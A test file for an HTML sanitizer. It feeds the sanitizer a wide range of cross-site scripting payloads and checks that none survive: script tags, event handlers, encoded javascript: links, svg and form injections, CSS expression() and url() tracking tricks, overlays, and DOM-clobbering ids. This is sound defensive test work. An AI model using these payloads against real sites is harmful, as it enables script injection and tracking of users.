/*
 * Feeds markup to `sanitizeHtml` and checks both sides of its contract: what could act, fetch,
 * cover the page or claim a name is gone, and ordinary article markup comes back unchanged. The
 * first group parses the output again and searches the tree with `hazards`, so it does not depend
 * on how something was removed. The later groups mostly compare exact text, which also catches
 * removing too much. Inline styles have their own helpers, `styled` and `BESIDE`, which wrap a
 * declaration in a paragraph and put harmless neighbours around it.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '../../../src/shell/sanitize'

const ACTIVE_ELEMENTS = ['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'style', 'link', 'meta', 'base', 'svg', 'math']
const ADDRESS_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'poster', 'background', 'srcset']

// What would still act in a browser once the output is put into the page.
function hazards(output: string): string[] {
  // Content parsed into a template belongs to an inert document, so no script runs and no picture
  // loads while the output is inspected. A plain element could already fire `onerror` here.
  const holder = document.createElement('template')
  holder.innerHTML = output
  const found: string[] = []
  for (const element of holder.content.querySelectorAll('*')) {
    const tag = element.localName
    if (ACTIVE_ELEMENTS.includes(tag)) found.push(`<${tag}>`)
    for (const { name, value } of element.attributes) {
      // Browsers ignore tabs and line breaks inside a scheme and blanks before it, so these go
      // before the comparison: " java(tab)script:alert(1)" becomes "javascript:alert(1)".
      // Lower-casing covers mixed case in the same way.
      const address = value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (ADDRESS_ATTRIBUTES.includes(name) && /^(?:javascript|vbscript|data):/.test(address)) {
        // The one `data:` address let through is an image in the `src` of an `img`. The same
        // scheme on a `video`, or `data:text/html` on an `img`, is still reported.
        if (!(tag === 'img' && name === 'src' && address.startsWith('data:image/'))) found.push(`${tag}[${name}=${value}]`)
      }
    }
  }
  return found
}

describe('sanitizeHtml', () => {
  // The entity rows look harmless as text, but an HTML parser decodes them before the address is
  // used: `&#106;&#97;vascript&#58;` becomes `javascript:`. That is why the output is judged as a
  // parsed tree and not by searching the string.
  it.each([
    ['a script element', '<p>通知</p><script>alert(1)</script>'],
    ['an upper-case script with a source', '<SCRIPT SRC="//evil.example/x.js"></SCRIPT><b>x</b>'],
    ['a script between two allowed elements', '<div><b>a</b><script>alert(1)</script><img src="x" onerror="alert(1)"></div>'],
    ['onerror on a picture', '<img src="x" onerror="alert(1)">'],
    ['onclick on a paragraph', '<p onclick="alert(1)">点我</p>'],
    ['onmouseover in odd case without quotes', '<span OnMouseOver=alert(1)>x</span>'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
    ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
    ['an entity-encoded javascript: link', '<a href="&#106;&#97;vascript&#58;alert(1)">x</a>'],
    ['a hex-entity javascript: link', '<a href="&#x6A;avascript&colon;alert(1)">x</a>'],
    ['a javascript: link split by a tab and led by blanks', '<a href=" java&#x09;script:alert(1)">x</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">x</a>'],
    ['a data: picture that is not an image', '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">'],
    ['a data: video', '<video src="data:video/mp4;base64,AAAA"></video>'],
    ['svg with onload', '<svg onload="alert(1)"><circle r="4"></circle></svg>'],
    ['svg with a script link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['math with a script link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    ['an iframe', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['a form with a field and a button', '<form action="https://evil.example/"><input name="pwd"><button formaction="javascript:alert(1)">go</button></form>'],
    ['a style element', '<style>body { background: url("javascript:alert(1)") }</style><p>x</p>'],
    ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example/">'],
  ])('leaves nothing active from %s', (_case, markup) => {
    expect(hazards(sanitizeHtml(markup))).toEqual([])
  })

  // The doubled backslash is a JavaScript escape, so the style really holds `expr\65 ssion`. In
  // CSS, hex 65 is "e" and the blank after it only ends the escape, which gives `expression`.
  it.each([
    ['expression()', 'width: expression(alert(1))'],
    ['expression() split by a comment', 'width: exp/**/ression(alert(1))'],
    ['expression() written with CSS escapes', 'width: expr\\65 ssion(alert(1)); color: red'],
    ['a script address', 'background: url(javascript:alert(1))'],
    ['a script address written with an escape', 'background: url(java\\script:alert(1))'],
    ['a binding', '-moz-binding: url(https://evil.example/x.xml#x)'],
    ['a behaviour', 'behavior: url(x.htc)'],
  ])('drops an inline style holding %s', (_case, style) => {
    // No style attribute is left at all: in the row that also holds `color: red`, that declaration
    // goes too.
    expect(sanitizeHtml(`<div style="${style}">x</div>`)).toBe('<div>x</div>')
  })

  it('keeps the text around what it removes', () => {
    // A script's text leaves with its element, while the text on both sides is joined. The link
    // loses only its `href` and stays as an element, so its label remains readable.
    expect(sanitizeHtml('<p onclick="alert(1)">前<script>alert(1)</script>后</p><a href="javascript:alert(1)">链接</a>')).toBe(
      '<p>前后</p><a>链接</a>',
    )
  })

  // The rows are already in the form a browser serializes, with lower-case tags, double quotes, an
  // explicit `tbody` and `&amp;` in addresses. A row written more loosely could fail on spelling
  // alone, although nothing of substance was removed.
  it.each([
    ['paragraphs, strong and line breaks', '<p>考试<strong>须知</strong><br>第二行</p>'],
    ['a picture with an http address', '<img src="https://img.example.com/a.png" alt="图">'],
    ['a picture with a relative address', '<img src="/upload/notice/a.png">'],
    ['a picture carried as a data: image', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['a table with headers and cells', '<table><thead><tr><th>科目</th></tr></thead><tbody><tr><td>公需课</td></tr></tbody></table>'],
    ['inline colours and sizes', '<span style="color: #f00; font-size: 14px;">红字</span><div style="background-color: rgb(255, 255, 0);">黄底</div>'],
    ['font with colour, face and size', '<font color="red" face="宋体" size="3">旧式</font>'],
    ['lists', '<ul><li>一</li></ul><ol><li>二</li></ol>'],
    ['headings and emphasis', '<h1>一</h1><h6>六</h6><b>粗</b><i>斜</i><em>强</em><u>线</u>'],
    ['links with http, relative, mail and phone addresses', '<a href="https://www.example.com/?a=1&amp;b=2">站</a><a href="#/course">课</a><a href="mailto:a@example.com">信</a><a href="tel:4001234567">电</a>'],
  ])('keeps %s as they are', (_case, markup) => {
    expect(sanitizeHtml(markup)).toBe(markup)
  })

  it('lets a link open a new window without handing that window the page', () => {
    // `noopener` leaves the new window without an `opener` reference, and `noreferrer` also
    // withholds the referring address. The comparison is textual, so the order of the attributes
    // counts.
    expect(sanitizeHtml('<a href="https://www.example.com/" target="_blank">站</a>')).toBe(
      '<a href="https://www.example.com/" target="_blank" rel="noopener noreferrer">站</a>',
    )
  })

  it.each([[null], [undefined], ['']])('gives an empty text for %j', (markup) => {
    expect(sanitizeHtml(markup)).toBe('')
  })
})

describe('addresses fetched as the markup is drawn', () => {
  // A browser may fetch a `background` picture as soon as the element is drawn, without any tap,
  // so even plain http and relative addresses go. Cells and rows come inside a full table because
  // an HTML parser discards them in ordinary body content.
  it.each([
    ['a table', '<table background="https://evil.example/track.png"><tbody><tr><td>课</td></tr></tbody></table>', '<table><tbody><tr><td>课</td></tr></tbody></table>'],
    ['a cell', '<table><tbody><tr><td background="/demo/tracker.png">课</td></tr></tbody></table>', '<table><tbody><tr><td>课</td></tr></tbody></table>'],
    ['a header cell, in upper case', '<table><thead><tr><TH BACKGROUND="//evil.example/t.png">科目</TH></tr></thead></table>', '<table><thead><tr><th>科目</th></tr></thead></table>'],
    ['a row, with the cell colour beside it', '<table><tbody><tr background="track.png" bgcolor="#eee"><td>课</td></tr></tbody></table>', '<table><tbody><tr bgcolor="#eee"><td>课</td></tr></tbody></table>'],
    ['a paragraph', '<p background="https://evil.example/track.png">正文</p>', '<p>正文</p>'],
  ])('drops the background picture of %s and keeps the rest', (_case, markup, kept) => {
    expect(sanitizeHtml(markup)).toBe(kept)
  })
})

describe('inline styles of platform markup', () => {
  // Double quotes in the style must be written as `&quot;`, or the first one would end the
  // attribute and cut the case short.
  const styled = (style: string) => sanitizeHtml(`<p style="${style.replaceAll('"', '&quot;')}">x</p>`)
  // A kept declaration stands on each side, so a case fails if the removal takes a neighbour along
  // or stops reading after the removed part.
  const BESIDE = (declaration: string) => `color:#333;${declaration};font-size:16px`

  // Names and values are both restricted: `width` is kept with `calc()` further down but loses
  // `attr()`, and `background` is kept with a plain colour but loses a gradient. The escaped rows
  // must be decoded before they are compared: hex 78 is "x", so `fi\78 ed` is `fixed`, and hex 72
  // is "r", so `u\72l(` is `url(`.
  it.each([
    ['a fixed layer', 'position:fixed'],
    ['an absolute layer in upper case', 'POSITION: ABSOLUTE'],
    ['a sticky layer', 'position:sticky'],
    ['a fixed layer spelt with an escape', 'position:fi\\78 ed'],
    ['a raised layer', 'z-index:2147483647'],
    ['an offset from the top', 'top:0'],
    ['an offset from the left', 'left:-20px'],
    ['an offset from the right', 'right:0'],
    ['an offset from the bottom', 'bottom:0'],
    ['an inset', 'inset:0'],
    ['a logical inset', 'inset-block-start:0'],
    ['a transform', 'transform:translateY(-200px)'],
    ['a prefixed transform', '-webkit-transform:translateY(-200px)'],
    ['a translate', 'translate:0 -200px'],
    ['a rotate', 'rotate:180deg'],
    ['a scale', 'scale:20'],
    ['a motion path', 'offset-path:path("M0 0")'],
    ['a zoom', 'zoom:20'],
    ['a clip path', 'clip-path:none'],
    ['a filter', 'filter:drop-shadow(0 0 100px red)'],
    ['a margin on the logical axis', 'margin-inline-start:-999px'],
    ['a custom property', '--top:0'],
    ['a background picture', 'background:url(https://evil.example/track.png)'],
    ['a background image', 'background-image:url("https://evil.example/track.png")'],
    ['url( in upper case', 'background:URL(https://evil.example/track.png)'],
    ['url( with an escaped letter', 'background:u\\72l(https://evil.example/track.png)'],
    ['url( with an escaped first letter', 'background:\\75 rl(https://evil.example/track.png)'],
    ['url( split by a comment', 'background:u/**/rl(https://evil.example/track.png)'],
    ['an image-set', 'background:image-set("https://evil.example/track.png" 1x)'],
    ['a prefixed image-set', 'background:-webkit-image-set("https://evil.example/track.png" 1x)'],
    ['a list marker picture', 'list-style:square url(https://evil.example/track.png)'],
    ['a border picture', 'border-image:url(https://evil.example/track.png) 30'],
    ['a cursor picture', 'cursor:url(https://evil.example/track.png),auto'],
    ['a variable', 'background:var(--picture)'],
    ['an attribute reference', 'width:attr(data-width px)'],
    ['a gradient', 'background:linear-gradient(red,blue)'],
    ['display as a layer trick', 'display:contents'],
  ])('removes %s and keeps the declarations around it', (_case, declaration) => {
    expect(styled(BESIDE(declaration))).toBe('<p style="color:#333;font-size:16px">x</p>')
  })

  // With a string, bracket or comment out of balance, it is uncertain where a declaration ends, so
  // nothing is kept, not even the `color:red` that comes first. The `\n` in the last row is a real
  // line break, which CSS does not allow inside a quoted string.
  it.each([
    ['a string left open', 'color:red;font-family:"a;position:fixed'],
    ['a bracket left open', 'width:calc(1px;position:fixed'],
    ['a bracket closed with none open', 'color:red);font-size:16px'],
    ['a bracket closed by the wrong kind', 'width:calc(100% - 20px]);color:red'],
    ['a comment left open', 'color:red;/*;position:fixed'],
    ['a line break inside a string', 'font-family:"a\nb";position:fixed'],
  ])('drops the whole style when it cannot be read safely: %s', (_case, style) => {
    expect(styled(style)).toBe('<p>x</p>')
  })

  // An empty `style=""` would fail here: the attribute itself has to go once no declaration is
  // left.
  it.each([
    ['only removed declarations', 'position:fixed;z-index:99;top:0'],
    ['a declaration without a value', 'color:'],
    ['a declaration without a name', ':red'],
  ])('leaves no style attribute for %s', (_case, style) => {
    expect(styled(style)).toBe('<p>x</p>')
  })

  it('reads a semicolon inside a string or after an escape as part of its declaration', () => {
    // one font-family and one colour to a CSS parser: neither ends where the semicolon stands
    expect(styled('font-family:"a;position:fixed";color:red\\;position:fixed;top:0')).toBe(
      '<p style="font-family:&quot;a;position:fixed&quot;;color:red\\;position:fixed">x</p>',
    )
  })

  // Kept declarations are not normalised: blanks, upper case, `!important` and a closing semicolon
  // must come back exactly as given. `position:relative` is among them, so `position` is judged by
  // its value and not by its name.
  it.each([
    'color:#333;font-size:16px;text-align:center',
    'width:100%;height:auto',
    'max-width: 100% !important; box-sizing: border-box;',
    'text-indent:2em;line-height:1.75;margin:0 0 10px;padding:0',
    "font-family:'Microsoft YaHei', 微软雅黑, sans-serif;font-weight:bold;font-style:italic",
    'font:14px/1.5 Arial',
    'background-color:rgb(255, 255, 255);color:rgba(0,0,0,.8);background:#f5f5f5',
    'border:1px solid #ddd;border-collapse:collapse;border-top-width:2px;border-radius:4px',
    'display:inline-block;vertical-align:middle;position:relative',
    'float:left;margin-right:10px;clear:both',
    'width:calc(100% - 20px);min-height:1em;max-height:none',
    'list-style-type:disc;list-style:decimal inside',
    'white-space:nowrap;letter-spacing:1px;word-spacing:2px;word-break:break-all;overflow-wrap:break-word',
    'text-decoration:underline;text-transform:uppercase',
    'COLOR:RED',
  ])('keeps the article style %j as written', (style) => {
    expect(styled(style)).toBe(`<p style="${style}">x</p>`)
  })
})

describe('names in platform markup', () => {
  // Browsers expose elements with an id, and some elements with a name, as properties of `window`
  // or `document`. Markup could then answer a script's lookup of a bridge object that the host
  // never set.
  it.each([
    ['an id on a link', '<a id="quelmarBridge" href="/x">x</a>'],
    ['a name on a picture', '<img name="WeixinJSBridge" src="/a.png">'],
    ['a name on an anchor', '<a name="location">x</a>'],
    ['an id and a name together', '<img id="alert" name="localStorage" src="/a.png">'],
    ['an id in upper case', '<p ID="quelmarBridge">x</p>'],
  ])('never carries %s', (_case, markup) => {
    const holder = document.createElement('div')
    holder.innerHTML = sanitizeHtml(markup)
    expect(holder.querySelectorAll('[id], [name]')).toHaveLength(0)
    // Without this check, a sanitizer that returned nothing would pass as well.
    expect(holder.firstElementChild).not.toBeNull()
  })
})

